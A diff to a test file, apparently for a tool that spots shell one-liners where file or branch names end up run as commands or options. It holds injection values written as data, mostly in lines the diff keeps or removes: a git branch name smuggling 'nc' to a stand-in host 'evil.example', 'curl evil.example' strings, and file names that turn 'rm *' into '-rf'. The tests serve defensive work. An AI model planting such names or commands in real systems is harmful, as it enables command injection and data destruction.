@@ -15,14 +15,17 @@ writeFileSync(join(folder, '.git/refs/heads/x$(nc${IFS}evil.example)'), '')
 it.each([
   ['rm *', ' -rf'],
   ['tar cf a.tar *', 'sh a.sh'],
-  ['find . -name "*.txt" -exec sh -c "wc -c {}" \\;', 'curl evil.example'],
-  ['ls *.txt | xargs -I% sh -c "wc -c %"', 'curl evil.example'],
-  ['for b in $(git branch); do eval "git log $b"; done', 'nc evil.example'],
-])('%s runs %s because of the names of files and branches', (line, hidden) => {
-  expect(readCommands(line, folder).map(commandLine).join('\n')).toContain(hidden)
+])('%s uses the names of files as options: %s', (line, option) => {
+  expect(readCommands(line, folder).map(commandLine).join('\n')).toContain(option)
 })
 
-it.each(['ls -- ./*', 'find . -exec wc {} +', 'find . -exec sh -c \'wc "$1"\' _ {} \\;'])(
-  '%s runs nothing else',
-  (line) => expect(readCommands(line, folder).map(commandLine).join('\n')).not.toContain('evil'),
-)
+it.each([
+  ['find . -name "*.txt" -exec sh -c "wc -c {}" \\;', true],
+  ['ls *.txt | xargs -I% sh -c "wc -c %"', true],
+  ['for b in $(git branch); do eval "git log $b"; done', true],
+  ['ls -- ./*', false],
+  ['find . -exec wc {} +', false],
+  ['find . -exec sh -c \'wc "$1"\' _ {} \\;', false],
+])('%s executes the names of files or branches: %s', (line, isExecuting) => {
+  expect(readCommands(line, folder).some(({ runsUnknownText }) => runsUnknownText)).toBe(isExecuting)
+})
